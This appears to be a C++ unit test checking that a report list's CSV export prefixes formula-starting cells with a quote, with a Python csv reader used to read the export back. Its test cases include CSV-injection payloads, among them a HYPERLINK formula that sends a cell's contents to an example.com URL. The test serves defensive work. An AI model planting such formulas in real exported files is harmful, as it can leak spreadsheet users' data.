// The CSV export read back the way another program reads it: Python's csv module.
#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>

#include "shell/report_list.h"
#include "support/test_database.h"

namespace {

// The records of a CSV file as Python's csv module reads them (UTF-8 with or without a byte-order
// mark); empty when Python failed.
std::vector<QStringList> ReadWithPython(const QString& path) {
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                 "    json.dump(list(csv.reader(f)), sys.stdout)\n"),
                  path});
    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
        ADD_FAILURE() << "python3 failed: " << python.readAllStandardError().toStdString();
        return {};
    }
    std::vector<QStringList> records;
    for (const QJsonValue& record :
         QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue& field : record.toArray()) {
            fields.append(field.toString());
        }
        records.push_back(fields);
    }
    return records;
}

TEST(CsvExportTest, CellsThatASpreadsheetWouldRunGetOneLeadingQuoteAndTheCopyStaysPlain) {
    const QString nul(QChar(u'\0'));
    struct Case {
        QString stored;
        QString exported;
    };
    const Case cases[] = {
        // Each character that starts a formula, at the start of the cell.
        {"=HYPERLINK(\"http://example.com/?\"&A2;\"点击\")",
         "'=HYPERLINK(\"http://example.com/?\"&A2;\"点击\")"},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {nul + "=1+1", "'" + nul + "=1+1"},
        // The same characters further in leave the cell as it is.
        {"a=1", "a=1"},
        {"张三+李四", "张三+李四"},
        {"x-y", "x-y"},
        {"name@example.com", "name@example.com"},
        {"a\tb", "a\tb"},
        {"a\r\nb", "a\r\nb"},
        {"a" + nul + "b", "a" + nul + "b"},
        {" =1+1", " =1+1"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    CReportList list;
    list.SetColumns({{QStringLiteral("名称")}, {QStringLiteral("备注")}});
    int key = 0;
    for (const Case& c : cases) {
        list.Lines().AppendRow({c.stored, QStringLiteral("普通")}, ++key);
    }

    TemporaryFolder folder;
    const QString path = QString::fromStdString((folder.Path() / "导出.csv").string());
    ASSERT_TRUE(list.ExportCsv(path));
    const std::vector<QStringList> records = ReadWithPython(path);
    ASSERT_EQ(records.size(), std::size(cases) + 1);
    EXPECT_EQ(records[0], (QStringList{"名称", "备注"}));
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        EXPECT_EQ(records[i + 1], (QStringList{cases[i].exported, "普通"}))
            << i << ": " << cases[i].stored.toStdString();
    }

    // The clipboard copy holds the cells as stored.
    list.SetMultiSelect(true);
    list.SelectRow(1);
    list.SelectRow(3, true);
    EXPECT_EQ(list.SelectedText(), cases[1].stored + "\t普通\n" + cases[3].stored + "\t普通\n");
}

}  // namespace
